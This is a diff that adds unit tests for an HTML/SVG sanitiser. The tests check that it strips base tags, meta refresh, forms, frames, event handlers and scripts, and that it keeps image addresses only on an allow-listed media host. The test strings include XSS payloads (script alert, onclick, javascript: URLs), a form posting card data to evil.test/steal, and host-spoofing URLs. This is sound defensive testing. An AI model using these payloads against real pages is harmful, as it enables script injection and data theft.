@@ -1,4 +1,5 @@
-import { fetchesInCss, sanitiseSvg } from './svg-sanitiser';
+import { withoutHandlerAttributes } from './handler-attributes';
+import { fetchesInCss, onContentHosts, sanitiseSvg } from './svg-sanitiser';
 
 const svg = (inner: string) => `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 20 20">${inner}</svg>`;
 
@@ -76,7 +77,78 @@ describe('sanitiseSvg and event handlers', () => {
     expect(clean).not.toMatch(/on(load|mouseover)|data-blocked|alert/i);
   });
 
+  it.each([
+    ['<base href="https://evil.test/"><p>Hi</p>', '<blocked-base href="https://evil.test/"><p>Hi</p>'],
+    ['<BASE/href=//evil.test><p>Hi</p>', '<blocked-base/href=//evil.test><p>Hi</p>'],
+    ['<basefont size=2><p>base</p>', '<basefont size=2><p>base</p>'],
+  ])('renames a base element before anything parses it (the policy would report it): %s', (markup, renamed) => {
+    expect(withoutHandlerAttributes(markup)).toBe(renamed);
+    expect(sanitiseSvg(markup)).not.toMatch(/base[\s/]|evil/i);
+  });
+
   it('keeps text that merely holds "on"', () => {
     expect(sanitiseSvg('<p>Open on Sundays: "one=1", \'on=2\'</p>')).toBe('<p>Open on Sundays: "one=1", \'on=2\'</p>');
+  });
+});
+
+describe('sanitiseSvg on server markup', () => {
+  const MEDIA = ['https://media.quorzo.test'];
+
+  describe('drops what changes the document, submits, frames or plays', () => {
+    it.each([
+      ['a base element', '<base href="https://evil.test/"><p>Hi</p>', /<base|evil\.test/],
+      ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>Hi</p>', /<meta|refresh|evil\.test/],
+      ['a form with its controls', '<form action="https://evil.test/steal"><input name="card"><button formaction="https://evil.test/b">Go</button></form><p>Hi</p>', /<form|<input|<button|action|evil\.test/],
+      ['a select and a text area', '<select><option>1</option></select><textarea>t</textarea><p>Hi</p>', /<select|<option|<textarea/],
+      ['a frame', '<iframe src="https://evil.test/f"></iframe><frameset><frame src="https://evil.test/g"></frameset><p>Hi</p>', /frame|evil\.test/],
+      ['an object and an embed', '<object data="https://evil.test/o"></object><embed src="https://evil.test/e"><p>Hi</p>', /<object|<embed|evil\.test/],
+      ['a video with a poster', '<video poster="https://evil.test/p.png" src="https://media.quorzo.test/v.mp4"></video><p>Hi</p>', /<video|poster|evil\.test|\.mp4/],
+      ['an audio element', '<audio src="https://media.quorzo.test/a.mp3" autoplay></audio><p>Hi</p>', /<audio|\.mp3/],
+      ['a link with a click beacon', '<a href="/menu" ping="https://evil.test/ping">Menu</a><p>Hi</p>', /ping|evil\.test/],
+      ['handlers on formatting', '<p onclick="alert(1)" onmouseover=alert(2)>Hi</p>', /onclick|onmouseover|alert|data-blocked/],
+      ['a script and a style sheet', '<script>alert(1)</script><style>p{background:url(https://evil.test/s)}</style><p>Hi</p>', /<script|<style|alert|evil\.test/],
+    ])('%s', (_name, markup, gone) => {
+      const clean = sanitiseSvg(markup, MEDIA);
+      expect(clean).toContain('Hi');
+      expect(clean).not.toMatch(gone);
+    });
+  });
+
+  describe('keeps a fetching attribute only when each address lies on a media host', () => {
+    it.each([
+      ['a picture on the media host', '<img src="https://media.quorzo.test/pie.jpg" alt="Pie">', 'src="https://media.quorzo.test/pie.jpg"'],
+      ['a picture on another host', '<img src="https://evil.test/pie.jpg" alt="Pie">', null],
+      ['a picture on a host that only starts like the media host', '<img src="https://media.quorzo.test.evil.test/p.jpg" alt="Pie">', null],
+      ['a picture with credentials before the host', '<img src="https://media.quorzo.test@evil.test/p.jpg" alt="Pie">', null],
+      ['a plain-http picture of the media host', '<img src="http://media.quorzo.test/p.jpg" alt="Pie">', null],
+      ['a relative picture (our own origin is no media host)', '<img src="/__hostile/p.png" alt="Pie">', null],
+      ['a protocol-relative picture', '<img src="//evil.test/p.png" alt="Pie">', null],
+      ['a srcset all on the media host', '<img alt="Pie" srcset="https://media.quorzo.test/a.jpg 1x, https://media.quorzo.test/b.jpg 2x">', 'srcset="https://media.quorzo.test/a.jpg 1x, https://media.quorzo.test/b.jpg 2x"'],
+      ['a srcset with one outside address', '<img alt="Pie" srcset="https://media.quorzo.test/a.jpg 1x, https://evil.test/b.jpg 2x">', null],
+      ['a table background off the media host', '<table background="https://evil.test/t.png"><tr><td>Pie</td></tr></table>', null],
+      ['an SVG image off the media host', '<svg><image href="https://evil.test/i.png" width="4" height="4"/></svg>', null],
+    ])('%s', (_name, markup, kept) => {
+      const clean = sanitiseSvg(markup, MEDIA);
+      if (kept) expect(clean).toContain(kept);
+      else expect(clean).not.toMatch(/evil\.test|__hostile|src=|srcset=|background=|href=/);
+    });
+
+    it('keeps no outside picture when the deployment names no media host', () => {
+      expect(sanitiseSvg('<img src="https://media.quorzo.test/pie.jpg" alt="Pie">')).toBe('<img alt="Pie">');
+    });
+
+    it('keeps links and their addresses, which fetch only when followed', () => {
+      expect(sanitiseSvg('<a href="https://www.quorzo.test/faq">FAQ</a>')).toBe('<a href="https://www.quorzo.test/faq">FAQ</a>');
+    });
+  });
+
+  it.each([
+    ['https://media.quorzo.test/a.png', ['https://media.quorzo.test'], true],
+    ['https://MEDIA.quorzo.test/a.png', ['https://media.quorzo.test'], true],
+    ['https://media.quorzo.test:8443/a.png', ['https://media.quorzo.test'], false],
+    ['https://media.quorzo.test/a.png', [], false],
+    ['javascript:alert(1)', ['https://media.quorzo.test'], false],
+  ])('onContentHosts(%j, %j) is %s', (address, hosts, expected) => {
+    expect(onContentHosts('src', address, hosts)).toBe(expected);
   });
 });
